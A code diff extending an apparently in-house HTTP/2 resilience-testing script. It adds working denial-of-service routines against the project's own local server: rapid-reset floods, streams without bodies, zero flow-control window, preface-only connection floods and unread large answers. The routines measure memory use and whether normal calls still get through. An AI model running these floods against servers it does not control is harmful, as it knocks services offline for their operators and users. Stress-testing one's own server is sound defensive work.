@@ -7,18 +7,20 @@ normal call on a new connection is still answered (and how fast).
     scripts/front_attack.py --port P --pid PID [ATTACK ...]
 
 Attacks (all by default): idle, idle-preface, cap, unopened-data,
-opened-data, padding-unread, continuation, nproc (the last only reports; the
-server must have been started under the process limit, see
-scripts/attack-front).
+opened-data, padding-unread, continuation, rapid-reset, bodiless,
+zero-window, preface-cap, unread-answers (needs --places), nproc (the last only reports; the server must have
+been started under the process limit, see scripts/attack-front).
 """
 
 import argparse
 import errno
+import json
 import os
 import select
 import socket
 import struct
 import sys
+import threading
 import time
 
 PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
@@ -105,12 +107,18 @@ class H2:
         self.sock.sendall(PREFACE + frame(SETTINGS, 0, 0))
         self.next_stream = 1
 
-    def call(self, method, body=b"", timeout=5.0):
+    def open(self, method):
+        """Opens a call and sends its headers only: the call is under way."""
         stream = self.next_stream
         self.next_stream += 2
+        self.sock.sendall(frame(HEADERS, END_HEADERS, stream, request_headers(method)))
+        return stream
+
+    def call(self, method, body=b"", timeout=5.0, stream=None):
+        if stream is None:
+            stream = self.open(method)
         message = b"\x00" + struct.pack(">I", len(body)) + body
-        self.sock.sendall(frame(HEADERS, END_HEADERS, stream, request_headers(method)) +
-                          frame(DATA, END_STREAM, stream, message))
+        self.sock.sendall(frame(DATA, END_STREAM, stream, message))
         deadline = time.monotonic() + timeout
         while time.monotonic() < deadline:
             for kind, flags, sid, payload in self._frames(deadline):
@@ -269,14 +277,19 @@ def attack_idle(port, server, count, preface):
 
 
 def attack_cap(port, server, count):
+    """Connections beyond the cap while a call is under way on an open one:
+    idle connections make room (the one idle longest is closed), the busy
+    one keeps its call."""
     before = snapshot(server)
     good = H2(port)
+    held = good.open("StopNavigation")
     socks = [connect(port) for _ in range(count)]
     time.sleep(1.0)
     refused = sum(1 for s in socks if closed_by_server(s, 0.01))
-    ok = good.call("StopNavigation")
+    ok = good.call("StopNavigation", stream=held)
     report(f"cap: {count} more connections", server, before,
-           {"closed at accept": refused, "call on an open connection": "answered" if ok else "FAILED"})
+           {"closed (at accept or to make room)": refused,
+            "call under way on an open connection": "answered" if ok else "FAILED"})
     close_all(socks)
     time.sleep(0.5)
     call = timed_call(port)
@@ -375,6 +388,256 @@ def attack_continuation(port, server, megabytes):
                             f"{megabytes} MB of CONTINUATION after HEADERS without END_HEADERS")
 
 
+class Prober:
+    """A normal call on a new connection every `interval` seconds while an
+    attack runs: how many failed and the slowest answer."""
+
+    def __init__(self, port, interval=1.0):
+        self.port, self.interval = port, interval
+        self.times, self.failed = [], 0
+        self.stop = threading.Event()
+        self.thread = threading.Thread(target=self._run, daemon=True)
+        self.thread.start()
+
+    def _run(self):
+        while not self.stop.is_set():
+            t = timed_call(self.port)
+            if t is None:
+                self.failed += 1
+            else:
+                self.times.append(t)
+            self.stop.wait(self.interval)
+
+    def finish(self):
+        self.stop.set()
+        self.thread.join()
+        slowest = max(self.times) if self.times else float("nan")
+        return {"probes": len(self.times) + self.failed, "probes failed": self.failed,
+                "slowest probe": f"{slowest:.3f} s"}
+
+
+def log_lines(log, needle):
+    if not log:
+        return "n/a"
+    try:
+        with open(log, errors="replace") as f:
+            return sum(1 for line in f if needle in line)
+    except OSError:
+        return "n/a"
+
+
+def drain(sock):
+    """Reads and drops what the server sent; False once it closed."""
+    try:
+        while True:
+            data = sock.recv(65536)
+            if not data:
+                return False
+    except BlockingIOError:
+        return True
+    except OSError:
+        return False
+
+
+def goaway_code(buf):
+    at = 0
+    while at + 9 <= len(buf):
+        length = int.from_bytes(buf[at:at + 3], "big")
+        if buf[at + 3] == GOAWAY and length >= 8 and at + 9 + length <= len(buf):
+            return int.from_bytes(buf[at + 13:at + 17], "big")
+        at += 9 + length
+    return None
+
+
+def attack_rapid_reset(port, server, log, connections=20, pairs=25_000):
+    """Each connection sends HEADERS and an empty message of a real call, then
+    resets it at once, `pairs` times, reading (and dropping) what comes."""
+    before = snapshot(server)
+    warn_before = log_lines(log, "rapid reset")
+    prober = Prober(port)
+    closed = [0]
+    lock = threading.Lock()
+
+    def one():
+        s = connect(port)
+        s.sendall(PREFACE + frame(SETTINGS, 0, 0))
+        s.setblocking(False)
+        headers = request_headers("PlanRoute")
+        stream = 1
+        sent = 0
+        alive = True
+        while sent < pairs and alive:
+            batch = []
+            for _ in range(min(250, pairs - sent)):
+                batch.append(frame(HEADERS, END_HEADERS, stream, headers) +
+                             frame(DATA, END_STREAM, stream, b"\x00\x00\x00\x00\x00") +
+                             frame(RST_STREAM, 0, stream, struct.pack(">I", 8)))
+                stream += 2
+                sent += 1
+            view = memoryview(b"".join(batch))
+            while view and alive:
+                try:
+                    view = view[s.send(view):]
+                except BlockingIOError:
+                    alive = drain(s)
+                    wait_for(s, select.POLLOUT | select.POLLIN, 0.05)
+                except OSError:
+                    alive = False
+            alive = alive and drain(s)
+        if not alive:
+            with lock:
+                closed[0] += 1
+        s.close()
+
+    start = time.monotonic()
+    threads = [threading.Thread(target=one) for _ in range(connections)]
+    for t in threads:
+        t.start()
+    for t in threads:
+        t.join()
+    spent = time.monotonic() - start
+    time.sleep(5.0)
+    extra = {"sent for": f"{spent:.1f} s", "connections closed": closed[0],
+             "WARN lines": (log_lines(log, "rapid reset") - warn_before) if log else "n/a"}
+    extra.update(prober.finish())
+    report(f"rapid reset: {connections} connections x {pairs} HEADERS+RST_STREAM pairs", server, before, extra)
+    return prober.failed == 0
+
+
+def attack_bodiless(port, server, connections=20, streams=100, hold_s=15.0):
+    """Connections that open streams and never send their bodies, while
+    another client calls."""
+    before = snapshot(server)
+    prober = Prober(port, 0.5)
+    socks = []
+    headers = request_headers("PlanRoute")
+    for _ in range(connections):
+        s = connect(port)
+        s.sendall(PREFACE + frame(SETTINGS, 0, 0) +
+                  b"".join(frame(HEADERS, END_HEADERS, 2 * i + 1, headers) for i in range(streams)))
+        s.setblocking(False)
+        socks.append(s)
+    time.sleep(hold_s)
+    closed = sum(1 for s in socks if not drain(s))
+    extra = {"held for": f"{hold_s:.0f} s", "attacking connections closed": closed}
+    extra.update(prober.finish())
+    report(f"{connections} connections x {streams} streams without a body", server, before, extra)
+    close_all(socks)
+    return prober.failed == 0
+
+
+def attack_zero_window(port, server, connections=5, calls=3000):
+    """Connections that give the server no window (SETTINGS_INITIAL_WINDOW_SIZE
+    0, never acknowledging the server's settings) and make calls."""
+    before = snapshot(server)
+    prober = Prober(port)
+    socks = []
+    refused = 0
+    headers = request_headers("StopNavigation")
+    for _ in range(connections):
+        s = connect(port)
+        out = [PREFACE, frame(SETTINGS, 0, 0, struct.pack(">HI", 4, 0))]
+        for i in range(calls):
+            out.append(frame(HEADERS, END_HEADERS, 2 * i + 1, headers) +
+                       frame(DATA, END_STREAM, 2 * i + 1, b"\x00\x00\x00\x00\x00"))
+        send_until_stuck(s, [b"".join(out)], idle_s=1.0)
+        socks.append(s)
+    time.sleep(3.0)
+    for s in socks:
+        buf = b""
+        try:
+            while True:
+                data = s.recv(65536)
+                if not data:
+                    break
+                buf += data
+        except (BlockingIOError, OSError):
+            pass
+        refused += buf.count(bytes([RST_STREAM, 0])) if buf else 0
+    during = snapshot(server)
+    extra = {"RSS while open": f"{during['rss']:.1f} MiB", "RST_STREAM frames seen (about)": refused}
+    extra.update(prober.finish())
+    report(f"{connections} zero-window connections x {calls} calls", server, before, extra)
+    close_all(socks)
+    return prober.failed == 0
+
+
+def attack_preface_cap(port, server, count):
+    """Preface-only connections up to (and beyond) the cap, then a new client."""
+    before = snapshot(server)
+    socks = []
+    for _ in range(count):
+        s = connect(port)
+        s.sendall(PREFACE + frame(SETTINGS, 0, 0))
+        socks.append(s)
+    time.sleep(1.0)
+    call = timed_call(port)
+    time.sleep(0.5)
+    closed = sum(1 for s in socks if closed_by_server(s, 0.01))
+    report(f"{count} preface-only connections", server, before,
+           {"call on a new connection": call_text(call), "of them closed to make room": closed})
+    close_all(socks)
+    return call is not None
+
+
+def pb_varint(v):
+    out = bytearray()
+    while True:
+        b = v & 0x7F
+        v >>= 7
+        out.append(b | 0x80 if v else b)
+        if not v:
+            return bytes(out)
+
+
+def pb_double(field, x):
+    return pb_varint(field << 3 | 1) + struct.pack("<d", x)
+
+
+def pb_message(field, body):
+    return pb_varint(field << 3 | 2) + pb_varint(len(body)) + body
+
+
+def long_plan_route_v2(places_file, waypoints=80):
+    """A PlanRouteV2 request between two cities and back, `waypoints` times:
+    a large answer (some megabytes)."""
+    with open(places_file) as f:
+        cities = [p for p in json.load(f) if p["kind"] == "city"][:2]
+    here = [pb_double(1, c["lat"]) + pb_double(2, c["lon"]) for c in cities]
+    position = here[0] + pb_varint(3 << 3) + pb_varint(int(time.time() * 1000))
+    body = pb_message(1, position) + pb_message(2, here[1])
+    for i in range(waypoints - 2):
+        body += pb_message(3, here[(i + 1) % 2])
+    return body + pb_double(7, 80.0)
+
+
+def attack_unread_answers(port, server, places, connections=500):
+    """Connections that each make one call with a large answer and never read."""
+    request = long_plan_route_v2(places)
+    message = b"\x00" + struct.pack(">I", len(request)) + request
+    before = snapshot(server)
+    prober = Prober(port)
+    socks = []
+    for _ in range(connections):
+        s = socket.socket()
+        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
+        s.connect(("127.0.0.1", port))
+        s.sendall(PREFACE + frame(SETTINGS, 0, 0) +
+                  frame(HEADERS, END_HEADERS, 1, request_headers("PlanRouteV2")) +
+                  frame(DATA, END_STREAM, 1, message))
+        socks.append(s)
+    time.sleep(20.0)
+    during = snapshot(server)
+    extra = {"RSS after 20 s": f"{during['rss']:.1f} MiB"}
+    extra.update(prober.finish())
+    time.sleep(55.0)
+    extra["RSS after 75 s (answers stuck 60 s cancelled)"] = f"{server.rss_mib():.1f} MiB"
+    extra["call then"] = call_text(timed_call(port))
+    report(f"{connections} connections, each with one large answer it never reads", server, before, extra)
+    close_all(socks)
+    return True
+
+
 def main():
     parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
     parser.add_argument("--port", type=int, required=True)
@@ -382,6 +645,9 @@ def main():
     parser.add_argument("--idle", type=int, default=3000)
     parser.add_argument("--cap-extra", type=int, default=0,
                         help="connections opened beyond the cap in the cap attack (0: skip)")
+    parser.add_argument("--log", default="", help="the server's log, for counting its WARN lines")
+    parser.add_argument("--preface-cap", type=int, default=300, help="connections of the preface-cap attack")
+    parser.add_argument("--places", default="", help="orven-graph-gen's places file, for unread-answers")
     parser.add_argument("attacks", nargs="*")
     args = parser.parse_args()
     server = Server(args.pid)
@@ -406,6 +672,18 @@ def main():
             ok &= attack_padding_unread(args.port, server, 33)
         elif attack == "continuation":
             ok &= attack_continuation(args.port, server, 200)
+        elif attack == "rapid-reset":
+            ok &= attack_rapid_reset(args.port, server, args.log)
+        elif attack == "bodiless":
+            ok &= attack_bodiless(args.port, server)
+        elif attack == "zero-window":
+            ok &= attack_zero_window(args.port, server)
+        elif attack == "preface-cap":
+            ok &= attack_preface_cap(args.port, server, args.preface_cap)
+        elif attack == "unread-answers":
+            if not args.places:
+                parser.error("unread-answers needs --places")
+            ok &= attack_unread_answers(args.port, server, args.places)
         else:
             parser.error(f"unknown attack {attack}")
         if not server.alive():
